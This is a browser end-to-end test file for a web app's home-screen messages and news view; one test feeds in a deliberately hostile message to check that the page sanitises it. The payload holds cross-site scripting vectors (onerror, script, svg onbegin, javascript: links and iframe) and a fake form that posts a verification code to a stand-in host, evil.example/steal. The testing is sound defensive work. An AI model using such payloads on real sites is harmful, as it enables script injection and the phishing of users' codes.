// Home screen in a real browser against the real service: the day's stored
// message list, and a message body that tries to run script in the news view.
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { fetchAction } from '../harness/service';
import { countActions, frontPage, phonePage, screenshot, takePolicyViolations, useServiceAndBrowser } from './harness';

const suite = useServiceAndBrowser();


async function homeCards(page: Page) {
  const cards = page.locator('[data-page="main"] [data-control="list1"] [data-row]');
  await cards.first().waitFor();
  return cards;
}

describe('home screen messages', () => {
  it('fetches the messages once a day and keeps the day’s copy across reloads', async () => {
    const { context, page } = await phonePage(suite.browser);
    const sent = countActions(page);
    await page.goto(`${suite.service.origin}/`);
    await expect.poll(async () => frontPage(page).getAttribute('data-page')).toBe('main');

    const cards = await homeCards(page);
    // The seed's messages, as the service hands them out.
    const { result } = await fetchAction(suite.service.origin, 'HomepageMessage');
    const { rows } = result as { rows: { HEAD: string }[] };
    expect(rows.length).toBeGreaterThan(0);
    await expect.poll(() => cards.count()).toBe(rows.length);
    await expect(cards.first().locator('[data-field="head"]').textContent()).resolves.toBe(rows[0].HEAD);
    expect(sent('HomepageMessage')).toBe(1);
    // Each message's own picture shows: the seed names only pictures the home screen carries.
    const pictures = cards.locator('img');
    await expect.poll(() => pictures.count()).toBe(rows.length);
    const drawn = await pictures.evaluateAll((all) => Promise.all(all.map((img) => (img as HTMLImageElement).decode().then(() => (img as HTMLImageElement).naturalWidth))));
    expect(drawn.every((width) => width > 0)).toBe(true);
    await screenshot(page, 'home-messages');

    await page.reload();
    await homeCards(page);
    expect(sent('HomepageMessage')).toBe(1);

    // A day later the stored copy is stale.
    await page.clock.setFixedTime(Date.now() + 24 * 3600 * 1000);
    await page.reload();
    await homeCards(page);
    await expect.poll(() => sent('HomepageMessage')).toBe(2);
    await context.close();
  });
});

describe('news view', () => {
  it('shows a message body as markup and runs nothing in it', async () => {
    const { context, page } = await phonePage(suite.browser);
    const hostile = {
      error_code: '0',
      rows: [
        {
          HEAD: '<b>安全</b>提示<img src=x onerror="window.__ran=(window.__ran||0)+1">',
          BODY:
            '第一行<br><em>第二行</em>' +
            '<img src=x onerror="window.__ran=(window.__ran||0)+1">' +
            '<script>window.__ran=(window.__ran||0)+1</script>' +
            '<svg><animate onbegin="window.__ran=(window.__ran||0)+1" attributeName="x" dur="1s"/></svg>' +
            '<a id="bad" href="javascript:window.__ran=(window.__ran||0)+1">链接</a>' +
            '<iframe src="javascript:parent.__ran=(parent.__ran||0)+1"></iframe>' +
            '<form action="https://evil.example/steal"><input name="code" placeholder="验证码"><button>提交</button></form>' +
            '<style>body{display:none}</style>' +
            '<a href="http://evil.example/">外站</a><a href="//evil.example/">无协议</a>' +
            '<a href="https://www.tevaro.com/help" target="_self">帮助</a>',
          IMAGE_SRC: 'news1.svg',
        },
      ],
    };
    await page.route(/[?&]action=NewHomepageMessage/, async (route) => {
      const callback = new URL(route.request().url()).searchParams.get('x5callback');
      await route.fulfill({ status: 200, contentType: 'application/javascript', body: `${callback}(${JSON.stringify(hostile)})` });
    });
    await page.goto(`${suite.service.origin}/`);
    const cards = await homeCards(page);
    // The card's head is plain text, markup and all; its excerpt is the body's text, the markup gone.
    await expect(cards.first().locator('[data-field="head"]').textContent()).resolves.toBe(hostile.rows[0].HEAD);
    await expect(cards.first().locator('[data-field="excerpt"]').textContent()).resolves.toBe('第一行 第二行链接提交外站无协议帮助');
    await cards.first().click();

    const news = page.locator('[data-window="newsWindow"]');
    await news.locator('[data-field="body"] em').waitFor();
    await expect(news.locator('[data-field="head"] b').textContent()).resolves.toBe('安全');
    await expect(news.locator('[data-field="body"] br').count()).resolves.toBe(1);
    await expect(news.locator('script, iframe, [onerror], [onbegin], [data-field] :is(form, input, button, style, svg, img, [id])').count()).resolves.toBe(0);
    await expect(page.locator('body').isVisible()).resolves.toBe(true);
    // Only the https link keeps its address, and it opens outside the app.
    const links = await news.locator('[data-field="body"] a').evaluateAll((all) => all.map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]));
    expect(links).toEqual([
      ['链接', null, null, null],
      ['外站', null, null, null],
      ['无协议', null, null, null],
      ['帮助', 'https://www.tevaro.com/help', '_blank', 'noopener noreferrer'],
    ]);
    await news.locator('[data-field="body"] a', { hasText: '链接' }).click();
    // Every picture has loaded or failed, so an error handler would have run by now.
    await page.waitForFunction(() => [...document.querySelectorAll('[data-window="newsWindow"] img')].every((img) => (img as HTMLImageElement).complete));
    await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(resolve)));
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
    await screenshot(page, 'news-view');

    await news.locator('[data-control="backBtn"]').click();
    await news.waitFor({ state: 'hidden' });
    await expect.poll(async () => frontPage(page).getAttribute('data-page')).toBe('main');
    // Some browsers report the hostile handlers as refused by the policy already where the sanitiser parses
    // them (in a document of its own, where nothing runs); others report nothing there. Those reports, and no
    // other, may come.
    const refused = new Set(takePolicyViolations().map((line) => line.split(' refused ')[0]));
    expect([...refused].filter((directive) => directive !== 'script-src-attr')).toEqual([]);
    await context.close();
  });
});
